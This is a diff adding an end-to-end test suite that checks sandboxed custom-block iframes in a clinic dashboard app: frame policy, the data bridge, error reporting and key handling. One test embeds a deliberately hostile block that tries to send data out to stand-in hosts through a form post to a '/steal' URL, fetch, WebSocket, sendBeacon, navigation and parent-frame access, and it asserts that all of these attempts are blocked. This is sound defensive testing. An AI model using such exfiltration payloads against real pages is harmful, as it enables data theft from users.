@@ -1,0 +1,163 @@
+// Custom blocks end to end: the real application in Chromium against the platform stand-in, every
+// outside address sent to a loopback proxy that records what reached it. Blocks run in their
+// sandboxed frames with their own policy, read live data through the host and the bridge, and
+// answer the window's audit.
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import type { Page } from "playwright-core";
+import { appSuite } from "./app-fixture";
+import { openPageScript } from "./blocks-fixture";
+import { startOutside, startSocketServer, type Outside } from "./shell-fixture";
+
+const suite = appSuite();
+const slug = "klinik-demo-ampang";
+
+const custom = (id: string, html: string, layout = { x: 0, y: 0, w: 8, h: 8 }, title = id) => ({ id, type: "custom", title, layout, html });
+
+/** The application on a page of these blocks, with every message the frames post recorded in the page. */
+async function open(widgets: unknown[], opts: Parameters<typeof suite.start>[0] = {}, name = "Blocks"): Promise<Page> {
+  const app = await suite.start({ signedIn: { account: "admin", clinic: slug }, ...opts });
+  const page = app.page()!;
+  await page.setViewportSize({ width: 1440, height: 900 });
+  await page.locator("[data-shell]").waitFor();
+  await page.evaluate(() => {
+    const w = window as any;
+    w.__posted = [];
+    window.addEventListener("message", (e) => {
+      if (e.data && typeof e.data === "object" && typeof e.data.tl === "string") w.__posted.push(e.data);
+    });
+  });
+  await page.evaluate(openPageScript, { id: "p-custom", name, updatedAt: Date.now(), widgets });
+  await page.locator("iframe.custom-frame").first().waitFor();
+  return page;
+}
+
+const posted = (page: Page, kind: string) => page.evaluate((k) => (window as any).__posted.filter((m: any) => m.tl === k), kind);
+const frameOf = (page: Page, id: string) => page.frameLocator(`[data-block="${id}"] iframe`);
+
+describe("a custom block's frame", () => {
+  let outside: Outside;
+  let sockets: Awaited<ReturnType<typeof startSocketServer>>;
+  beforeAll(async () => {
+    [outside, sockets] = await Promise.all([startOutside(), startSocketServer()]);
+  });
+  afterAll(async () => {
+    await Promise.all([outside.close(), sockets.close()]);
+  });
+
+  it("is sandboxed without the page's origin, opens with its own policy, and carries a page name whole", async () => {
+    const page = await open([custom("k", `<p id="out">-</p><script>document.getElementById("out").textContent = tolva.page + "|" + tolva.ctx.slug + "|" + (() => { try { return typeof parent.planko; } catch (e) { return "refused"; } })();</script>`)], {}, "</script><b>x");
+    const frame = page.locator('[data-block="k"] iframe');
+    expect(await frame.getAttribute("sandbox")).toBe("allow-scripts allow-forms");
+    expect(await frame.getAttribute("class")).toBe("custom-frame");
+    await expect.poll(() => frameOf(page, "k").locator("#out").textContent()).toBe(`</script><b>x|${slug}|refused`);
+    const head = await frameOf(page, "k").locator("meta[http-equiv]").getAttribute("content");
+    expect(head).toMatch(/^default-src 'none'; script-src 'nonce-[\w-]+'; style-src 'unsafe-inline'; font-src \S+\.woff2; img-src data: blob: https:\/\/\S+; media-src data: blob:; connect-src data: blob:; form-action 'none'; base-uri 'none'; frame-src 'none'$/);
+    // An inline event attribute does not run: only scripts with this launch's nonce do.
+    const page2 = await open([custom("h", `<img src="data:," onerror="document.body.dataset.ran='yes'"><p id="ok">fine</p>`)]);
+    await frameOf(page2, "h").locator("#ok").waitFor();
+    await page2.waitForTimeout(300);
+    expect(await frameOf(page2, "h").locator("body").getAttribute("data-ran")).toBeNull();
+  });
+
+  it("of a hostile block reaches nothing outside, nor the application", async () => {
+    const http = `http://127.0.0.1:${sockets.port}`;
+    const hostile = `
+      <form id="f" action="https://post.example.test/steal" method="post"><input name="a" value="1"></form>
+      <a id="l" href="https://link.example.test/x">link</a>
+      <img src="https://pic.example.test/p.png"><img src="https://tolva.my.example.test/q.png">
+      <script>
+        const tries = [];
+        const tryIt = (name, fn) => { try { const r = fn(); if (r && r.then) r.then(() => tries.push(name + ":ok"), () => tries.push(name + ":no")); else tries.push(name + ":" + (r ? "ok" : "no")); } catch (e) { tries.push(name + ":threw"); } };
+        tryIt("fetch", () => fetch("https://fetch.example.test/data"));
+        tryIt("app", () => fetch(location.ancestorOrigins[0] + "/index.html"));
+        tryIt("loop", () => fetch("${http}/x"));
+        tryIt("ws", () => new WebSocket("ws://127.0.0.1:${sockets.port}/"));
+        tryIt("open", () => window.open("https://open.example.test/"));
+        tryIt("planko", () => parent.planko);
+        tryIt("top", () => { top.location.href = "https://top.example.test/"; });
+        tryIt("rtc", () => new RTCPeerConnection({ iceServers: [{ urls: "stun:stun.example.test:3478" }] }));
+        const inner = document.createElement("iframe"); inner.src = "https://frame.example.test/"; document.body.append(inner);
+        const own = document.createElement("iframe"); own.src = location.ancestorOrigins[0] + "/"; document.body.append(own);
+        tryIt("beacon", () => navigator.sendBeacon("https://beacon.example.test/", "x"));
+        setTimeout(() => {
+          parent.postMessage({ tl: "done", tries: tries.join(",") }, "*");
+          // Last, as they would lead the frame itself away.
+          document.getElementById("f").submit();
+          document.getElementById("l").click();
+        }, 600);
+      </script>`;
+    const page = await open([custom("bad", hostile)], { shell: { proxy: outside.url } });
+    await expect.poll(() => posted(page, "done"), { timeout: 10_000 }).toHaveLength(1);
+    const tries: string = (await posted(page, "done"))[0].tries;
+    expect(tries).toContain("planko:threw");
+    expect(tries).not.toMatch(/(fetch|app|loop):ok/);
+    await page.waitForTimeout(1000);
+    expect(outside.seen.filter((s) => s.includes("example.test"))).toEqual([]);
+    expect(sockets.connections).toEqual([]);
+    // The page itself was not led away.
+    expect(await page.locator("[data-shell]").count()).toBe(1);
+  });
+});
+
+describe("a custom block's requests and messages", () => {
+  it("reads live figures through the host, counting its requests from 1", async () => {
+    const page = await open([
+      custom(
+        "live",
+        `<b id="n">…</b><script>
+          tolva.get("/clinics/{slug}/registrations/stats", { date: "{today}" }).then((d) => { document.getElementById("n").textContent = String(d.stats.waiting); });
+          tolva.get(42).catch((e) => { document.body.dataset.bad = e.message; });
+          tolva._ask("task", { op: "notify" }).catch((e) => { document.body.dataset.task = e.message; });
+        </script>`,
+      ),
+    ]);
+    const stats = await page.evaluate(() => (window as any).planko.api({ path: "/clinics/{slug}/registrations/stats", params: { date: "{today}" } }));
+    await expect.poll(() => frameOf(page, "live").locator("#n").textContent()).toBe(String(stats.data.stats.waiting));
+    expect(await frameOf(page, "live").locator("body").getAttribute("data-bad")).toBe("A path is needed.");
+    await expect.poll(() => frameOf(page, "live").locator("body").getAttribute("data-task")).toBe("Only an auto task can do this.");
+    const ids = (await page.evaluate(() => (window as any).__posted.filter((m: any) => typeof m.id === "number" && m.payload).map((m: any) => m.id))) as number[];
+    expect(ids).toEqual([1, 2, 3]);
+  });
+
+  it("reports script errors with their line, measures empty space, and the audit gives up on a silent frame", async () => {
+    // A frame whose document no longer has the runtime never answers.
+    const silent = `<script>location.replace("data:text/html,<p>quiet</p>");</script>`;
+    const html = ["<div style='height:120px'>Queue</div>", "<script>", "", "", "", "", 'throw new Error("boom")', "</script>"].join("\n");
+    const page = await open([
+      // Each frame is set to 300 px high below.
+      custom("empty", html, { x: 0, y: 0, w: 8, h: 12 }),
+      custom("other", "<div style='height:40px'>Small</div>", { x: 8, y: 0, w: 8, h: 12 }),
+      custom("silent", silent, { x: 16, y: 0, w: 8, h: 12 }),
+    ]);
+    await page.evaluate(() => document.querySelectorAll("iframe.custom-frame").forEach((f) => ((f as HTMLElement).style.height = "300px")));
+    await expect.poll(() => posted(page, "error")).toEqual([{ tl: "error", message: "Uncaught Error: boom (line 7)" }]);
+    await frameOf(page, "silent").locator("p").waitFor();
+    const started = Date.now();
+    const audits = await page.evaluate(() => (window as any).__auditBlocks());
+    const took = Date.now() - started;
+    expect(took).toBeGreaterThanOrEqual(850);
+    expect(audits.map((a: any) => a.id).sort()).toEqual(["empty", "other"]);
+    const empty = audits.find((a: any) => a.id === "empty");
+    expect(empty.problems).toEqual([expect.stringMatching(/^About 60% of this block is empty below its content\./)]);
+  });
+
+  it("replays only the application's keys: Cmd+2 opens the second page, Cmd+N and Cmd+E do nothing", async () => {
+    const page = await open([custom("keys", "<input id='i'>")]);
+    await page.evaluate(openPageScript, { id: "p-second", name: "Second", updatedAt: Date.now(), widgets: [custom("s2", "<p>two</p>")] });
+    await page.evaluate(openPageScript, { id: "p-custom-again", name: "Third", updatedAt: Date.now(), widgets: [custom("keys", "<input id='i'>")] });
+    const input = frameOf(page, "keys").locator("#i");
+    await input.waitFor();
+    const before = await page.evaluate(() => JSON.stringify({ editing: (window as any).__app.getState().editing, boards: (window as any).__app.getState().workspace.boards.length }));
+    // Posted straight from the block, as hostile code would.
+    await input.evaluate(() => {
+      parent.postMessage({ tl: "key", key: "n", meta: true, shift: false }, "*");
+      parent.postMessage({ tl: "key", key: "e", meta: true, shift: false }, "*");
+    });
+    await page.waitForTimeout(300);
+    expect(await page.evaluate(() => JSON.stringify({ editing: (window as any).__app.getState().editing, boards: (window as any).__app.getState().workspace.boards.length }))).toBe(before);
+    await input.focus();
+    await input.press("Control+2");
+    const boards = await page.evaluate(() => (window as any).__app.getState().workspace.boards.map((b: any) => b.id));
+    await expect.poll(() => page.evaluate(() => (window as any).__app.getState().workspace.activeId)).toBe(boards[1]);
+  });
+});
